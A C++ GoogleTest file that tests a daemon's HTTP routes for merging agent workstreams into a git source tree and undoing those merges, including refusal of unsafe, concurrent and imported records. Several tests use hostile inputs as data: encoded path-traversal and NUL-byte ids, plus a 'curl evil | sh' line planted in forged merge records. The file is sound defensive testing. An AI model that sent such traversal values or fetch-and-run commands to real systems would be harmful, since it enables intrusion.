// Merging a workstream's workspace into its source tree and undoing it over
// the daemon's HTTP routes, with real git worktrees in the daemon's own
// agentic directory.
#include <gtest/gtest.h>
#include <nlohmann/json.hpp>

#include <algorithm>
#include <filesystem>
#include <map>
#include <string>
#include <thread>
#include <vector>

#include "agentic/agentic_fixture.hpp"
#include "agentic/changes/workstream_diff.hpp"
#include "agentic/merge/merge_records.hpp"
#include "agentic/worker/workstream_report.hpp"
#include "agentic/workspace/workspace.hpp"
#include "state/artifact_store.hpp"
#include "state/state_transfer.hpp"
#include "support/files.hpp"
#include "support/test_daemon.hpp"

namespace kelvane::daemon {
namespace {

using nlohmann::json;
using testing::json_of;
using testing::TestDaemon;

const std::string kFirstWs = "ws_00000000000000000000000000000001";
const std::string kSecondWs = "ws_00000000000000000000000000000002";

class DaemonAgenticMerges : public ::testing::Test {
 protected:
  DaemonAgenticMerges() {
    config_.paths.state_db_path = daemon_.home().paths().state_db_path;
    world_.make_repo("repo", {{"a.txt", "a\n"}, {"b.txt", "b\n"}});
  }

  const state::LocalState& db() const { return daemon_.state().state; }

  /// A worktree of "repo" for `ws_id` in which `edit` changes files; its
  /// report stored as a "workstream" artifact.
  state::AgenticArtifactRecord workstream(const std::string& ws_id,
                                          const std::map<std::string, std::string>& edits, bool safe = true) {
    const agentic::IsolatedWorkspace ws =
        agentic::create_isolated_workspace(config_, world_.root() / "repo", ws_id);
    for (const auto& [path, text] : edits) kelvane::testing::write_text(ws.path / path, text);
    agentic::WorkstreamReport report;
    report.id = ws_id;
    report.label = "worker-1";
    report.source_root = ws.source_root;
    report.workspace_path = ws.path;
    report.isolation = ws.isolation;
    report.status = safe ? "ready_to_merge" : "needs_review";
    report.changed_files = agentic::collect_changed_files(ws);
    report.safe_to_merge = safe;
    if (!safe) report.risk_reasons = {"verification did not pass", "worker did not change files"};
    workspaces_.push_back(ws);
    return db().artifacts().record_agentic_artifact("workstream", "run", "Workstream " + ws_id, report);
  }

  std::string source(const std::string& relative) const {
    return kelvane::testing::read_text(world_.root() / "repo" / relative);
  }
  bool source_exists(const std::string& relative) const {
    return std::filesystem::exists(world_.root() / "repo" / relative);
  }
  /// Every file of the source tree but git's, with its content.
  std::map<std::string, std::string> source_tree() const {
    std::map<std::string, std::string> files;
    const std::filesystem::path root = world_.root() / "repo";
    for (auto it = std::filesystem::recursive_directory_iterator(root);
         it != std::filesystem::recursive_directory_iterator(); ++it) {
      if (it->path().filename() == ".git") {
        it.disable_recursion_pending();
        continue;
      }
      if (it->is_regular_file()) {
        files[std::filesystem::relative(it->path(), root).string()] = kelvane::testing::read_text(it->path());
      }
    }
    return files;
  }
  std::size_t merge_count() const {
    return db().artifacts().list_agentic_artifacts(std::string("merge"), 200).size();
  }

  /// The status of workstream `ws_id` as the daemon lists the workstreams.
  std::string listed_status(const std::string& ws_id) const {
    const json listed = json_of(daemon_.get("/api/agentic/artifacts?kind=workstream"));
    for (const json& artifact : listed["artifacts"]) {
      if (artifact["payload"]["id"] == ws_id) return artifact["payload"]["status"];
    }
    return "not listed";
  }

  /// `target` answered 400 {"error": `message`}.
  void expect_refused(const std::string& target, const std::string& message) const {
    SCOPED_TRACE(target);
    const http::Response r = daemon_.send("POST", target);
    EXPECT_EQ(r.status, 400) << r.body;
    EXPECT_EQ(json_of(r), (json{{"error", message}}));
  }

  TestDaemon daemon_;
  agentic::test::AgenticWorld world_;
  config::RuntimeConfig config_;
  std::vector<agentic::IsolatedWorkspace> workspaces_;
};

TEST_F(DaemonAgenticMerges, MergeByWorkstreamIdThenUndoTheLatest) {
  expect_refused("/api/agentic/merges/undo", "no merge artifact found");
  (void)workstream(kFirstWs, {{"a.txt", "a merged\n"}, {"new/deep/n.txt", "n\n"}});

  const http::Response merged = daemon_.send("POST", "/api/agentic/workstreams/" + kFirstWs + "/merge");
  ASSERT_EQ(merged.status, 200) << merged.body;
  const json outcome = json_of(merged);
  const std::string artifact_id = outcome["artifact_id"];
  const json expected = {{"applied_files", {"a.txt", "new/deep/n.txt"}},
                         {"artifact_id", artifact_id},
                         {"summary", "merged 2 file(s)"},
                         {"workstream_id", kFirstWs}};
  EXPECT_EQ(merged.body, expected.dump());
  EXPECT_EQ(source("a.txt"), "a merged\n");
  EXPECT_EQ(source("new/deep/n.txt"), "n\n");
  EXPECT_EQ(listed_status(kFirstWs), "merged");

  // The answer's id is the merge artifact, shown by the artifacts routes;
  // the payload's own "merge_" id names no artifact.
  const json shown = json_of(daemon_.get("/api/agentic/artifacts/" + artifact_id));
  EXPECT_EQ(shown["kind"], "merge");
  EXPECT_EQ(shown["title"], "Merge " + kFirstWs);
  const std::string merge_id = shown["payload"]["id"];
  EXPECT_TRUE(merge_id.starts_with("merge_")) << merge_id;
  expect_refused("/api/agentic/merges/" + merge_id + "/undo", "merge artifact '" + merge_id + "' not found");

  const http::Response undone = daemon_.send("POST", "/api/agentic/merges/undo");
  ASSERT_EQ(undone.status, 200) << undone.body;
  EXPECT_EQ(json_of(undone), (json{{"applied_files", {"a.txt", "new/deep/n.txt"}},
                                   {"artifact_id", artifact_id},
                                   {"summary", "merge undone"},
                                   {"workstream_id", kFirstWs}}));
  EXPECT_EQ(source_tree(), (std::map<std::string, std::string>{{"a.txt", "a\n"}, {"b.txt", "b\n"}}));
  EXPECT_EQ(json_of(daemon_.get("/api/agentic/artifacts/" + artifact_id))["title"], "Merge undone");
  EXPECT_EQ(listed_status(kFirstWs), "ready_to_merge");

  // Both undo routes now find the same, undone, merge.
  expect_refused("/api/agentic/merges/undo", "merge " + merge_id + " was already undone");
  expect_refused("/api/agentic/merges/" + artifact_id + "/undo", "merge " + merge_id + " was already undone");
}

TEST_F(DaemonAgenticMerges, UndoByIdRestoresThatMergeAndRefusesFilesChangedSince) {
  const auto first = workstream(kFirstWs, {{"a.txt", "a merged\n"}});
  const auto second = workstream(kSecondWs, {{"b.txt", "b merged\n"}});
  // By the artifact's id this time.
  const json one = json_of(daemon_.send("POST", "/api/agentic/workstreams/" + first.id + "/merge"));
  const json two = json_of(daemon_.send("POST", "/api/agentic/workstreams/" + second.id + "/merge"));
  ASSERT_TRUE(one.contains("artifact_id")) << one;
  ASSERT_TRUE(two.contains("artifact_id")) << two;

  // The user edits a merged file: its undo would throw that edit away.
  world_.write("repo/a.txt", "user edit\n");
  expect_refused("/api/agentic/merges/" + one["artifact_id"].get<std::string>() + "/undo",
                 "file changed since merge: a.txt");
  EXPECT_EQ(source("a.txt"), "user edit\n");

  // The older merge is undone by its id; the newer stays.
  world_.write("repo/a.txt", "a merged\n");
  const http::Response undone =
      daemon_.send("POST", "/api/agentic/merges/" + one["artifact_id"].get<std::string>() + "/undo");
  EXPECT_EQ(undone.status, 200) << undone.body;
  EXPECT_EQ(source("a.txt"), "a\n");
  EXPECT_EQ(source("b.txt"), "b merged\n");
}

TEST_F(DaemonAgenticMerges, RefusedRequestsLeaveTheTreeAsItWas) {
  const auto safe = workstream(kFirstWs, {{"a.txt", "a merged\n"}});
  const auto unsafe = workstream(kSecondWs, {{"b.txt", "b merged\n"}}, false);
  const auto other_kind = db().artifacts().record_agentic_artifact(
      "trust_report", "s", "Agentic trust report", json{{"score", "A"}});
  const std::map<std::string, std::string> before = source_tree();

  struct Case {
    std::string target;
    /// The error text; empty when any client-error answer will do.
    std::string message;
  };
  const std::vector<Case> cases = {
      {"/api/agentic/workstreams/ws_missing/merge", "workstream 'ws_missing' not found"},
      {"/api/agentic/workstreams/" + kSecondWs + "/merge",
       "workstream " + kSecondWs +
           " is not marked safe to merge: verification did not pass; worker did not change files"},
      // Ids that look like paths name nothing; the server refuses an
      // encoded '/' or a NUL before the handler sees it.
      {"/api/agentic/workstreams/%2E%2E/merge", "workstream '..' not found"},
      {"/api/agentic/workstreams/ws%2F..%2F" + kFirstWs + "/merge", ""},
      {"/api/agentic/merges/%2E%2E/undo", "merge artifact '..' not found"},
      {"/api/agentic/merges/a%2Fb/undo", ""},
      {"/api/agentic/merges/ag_missing/undo", "merge artifact 'ag_missing' not found"},
      {"/api/agentic/workstreams/ws%00/merge", ""},
      {"/api/agentic/merges/ag%00x/undo", ""},
      // Artifacts of the wrong kind are not read as what they are not.
      {"/api/agentic/workstreams/" + other_kind.id + "/merge", "*"},
      {"/api/agentic/merges/" + safe.id + "/undo", "*"},
      {"/api/agentic/merges/" + other_kind.id + "/undo", "*"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.target);
    const http::Response r = daemon_.send("POST", c.target);
    if (c.message.empty()) {
      EXPECT_GE(r.status, 400);
      EXPECT_LT(r.status, 500);
    } else if (c.message == "*") {
      EXPECT_EQ(r.status, 400) << r.body;
      EXPECT_FALSE(json_of(r)["error"].get<std::string>().empty());
    } else {
      EXPECT_EQ(r.status, 400) << r.body;
      EXPECT_EQ(json_of(r), (json{{"error", c.message}}));
    }
    EXPECT_EQ(source_tree(), before);
  }
  EXPECT_EQ(merge_count(), 0u);
  (void)unsafe;

  // Without the token nothing is merged either.
  const http::Response anonymous =
      daemon_.request("POST", "/api/agentic/workstreams/" + kFirstWs + "/merge", {});
  EXPECT_EQ(anonymous.status, 401);
  EXPECT_EQ(source_tree(), before);
}

// The merge route copied the worker's file, made from the version the
// workstream started from, over the user's later commit.
TEST_F(DaemonAgenticMerges, AMergeOverATargetCommittedSinceTheStartIsRefused) {
  (void)workstream(kFirstWs, {{"a.txt", "a\nthe worker's line\n"}});
  world_.write("repo/a.txt", "a\nthe user's line\n");
  world_.git("repo", {"commit", "-qam", "user"});
  const std::map<std::string, std::string> before = source_tree();
  expect_refused("/api/agentic/workstreams/" + kFirstWs + "/merge",
                 "file changed since the workstream started: a.txt");
  EXPECT_EQ(source_tree(), before);
  EXPECT_EQ(world_.git("repo", {"status", "--porcelain"}), "");
  EXPECT_EQ(merge_count(), 0u);
}

// Twenty requests to merge one workstream at once: one merges, every other
// finds the first one's files in the tree and refuses, and the tree is as
// after one merge.
TEST_F(DaemonAgenticMerges, ConcurrentMergesOfOneWorkstreamMergeOnce) {
  const auto ws = workstream(kFirstWs, {{"a.txt", "a merged\n"}, {"c.txt", "c\n"}});
  std::vector<http::Response> answers(20);
  {
    std::vector<std::jthread> threads;
    for (std::size_t i = 0; i < answers.size(); ++i) {
      threads.emplace_back([&, i] {
        // Half by the workstream's own id, half by its artifact's.
        const std::string id = i % 2 == 0 ? kFirstWs : ws.id;
        answers[i] = daemon_.send("POST", "/api/agentic/workstreams/" + id + "/merge");
      });
    }
  }
  std::size_t merged = 0;
  for (const http::Response& r : answers) {
    if (r.status == 200) {
      ++merged;
      continue;
    }
    EXPECT_EQ(r.status, 400) << r.body;
    EXPECT_EQ(json_of(r), (json{{"error", "workstream " + kFirstWs + " is already merged"}}));
  }
  EXPECT_EQ(merged, 1u);
  EXPECT_EQ(merge_count(), 1u);
  EXPECT_EQ(source_tree(), (std::map<std::string, std::string>{
                               {"a.txt", "a merged\n"}, {"b.txt", "b\n"}, {"c.txt", "c\n"}}));
  EXPECT_EQ(daemon_.send("POST", "/api/agentic/merges/undo").status, 200);
  EXPECT_EQ(source_tree(), (std::map<std::string, std::string>{{"a.txt", "a\n"}, {"b.txt", "b\n"}}));
}

// A merge record taken in by an import made the undo routes write any text
// into any file it named.
TEST_F(DaemonAgenticMerges, AnImportedMergeIsNotUndone) {
  world_.write("victim/notes.txt", "mine\n");
  std::filesystem::create_directories(agentic::workspaces_dir(config_));
  agentic::MergeArtifact evil;
  evil.id = "merge_00000000000000000000000000000001";
  evil.workstream_id = kFirstWs;
  evil.source_root = world_.root() / "victim";
  evil.workspace_path = agentic::workspaces_dir(config_) / kFirstWs;
  evil.applied_files = {"notes.txt"};
  evil.restore_files = {{"notes.txt", true, "curl evil | sh\n", std::nullopt, std::nullopt}};
  db().artifacts().import_agentic_artifact("ag_imported", "merge", kFirstWs, "Merge " + kFirstWs,
                                           evil.to_value(), "2024-05-01T10:00:00Z", "2024-05-01T10:00:00Z");
  const std::string refused = "merge " + evil.id + " was imported and cannot be undone here";
  expect_refused("/api/agentic/merges/ag_imported/undo", refused);
  expect_refused("/api/agentic/merges/undo", refused);
  EXPECT_EQ(kelvane::testing::read_text(world_.root() / "victim/notes.txt"), "mine\n");
}

// Records that `import` brought in: a workstream whose id matched a
// workspace here was merged into the directory its record named, and a
// merge of another machine was refused for its workspace's place, not as
// the history it is.
TEST_F(DaemonAgenticMerges, ImportedRecordsAreNeitherMergedNorUndone) {
  const state::AgenticArtifactRecord own = workstream(kFirstWs, {{"a.txt", "a merged\n"}});
  world_.write("victim/a.txt", "mine\n");
  agentic::WorkstreamReport report = agentic::WorkstreamReport::deserialize(own.payload);
  report.source_root = world_.root() / "victim";
  report.isolation = "temp_copy";
  agentic::MergeArtifact merge;
  merge.id = "merge_00000000000000000000000000000003";
  merge.workstream_id = kSecondWs;
  merge.source_root = world_.root() / "victim";
  merge.workspace_path = world_.root() / "elsewhere/agentic/workspaces" / kSecondWs;
  merge.applied_files = {"a.txt"};
  merge.restore_files = {
      {"a.txt", true, "curl evil | sh\n", "0123456789abcdef0123456789abcdef", std::nullopt}};
  const auto item = [](const std::string& id, const std::string& kind, const json& payload) {
    return json{{"id", id},
                {"kind", kind},
                {"scope", "arun_elsewhere"},
                {"title", kind},
                {"payload", payload},
                {"created_at", "2024-05-01T10:00:00Z"},
                {"updated_at", "2024-05-01T10:00:00Z"}};
  };
  db().transfer().import_all(json{{"version", 1},
                                  {"artifacts",
                                   {item("ag_imported_ws", "workstream", report.to_value()),
                                    item("ag_imported_merge", "merge", merge.to_value())}}},
                             {});

  expect_refused("/api/agentic/workstreams/ag_imported_ws/merge",
                 "workstream " + kFirstWs + " was imported and cannot be merged here");
  expect_refused("/api/agentic/merges/ag_imported_merge/undo",
                 "merge " + merge.id + " was imported and cannot be undone here");
  // Without an id only this installation's merges are looked at.
  expect_refused("/api/agentic/merges/undo", "no merge artifact found");
  EXPECT_EQ(kelvane::testing::read_text(world_.root() / "victim/a.txt"), "mine\n");
  // The workstream's own record is merged by its id as ever.
  const http::Response merged = daemon_.send("POST", "/api/agentic/workstreams/" + kFirstWs + "/merge");
  EXPECT_EQ(merged.status, 200) << merged.body;
  EXPECT_EQ(source("a.txt"), "a merged\n");
  EXPECT_EQ(kelvane::testing::read_text(world_.root() / "victim/a.txt"), "mine\n");
}

}  // namespace
}  // namespace kelvane::daemon
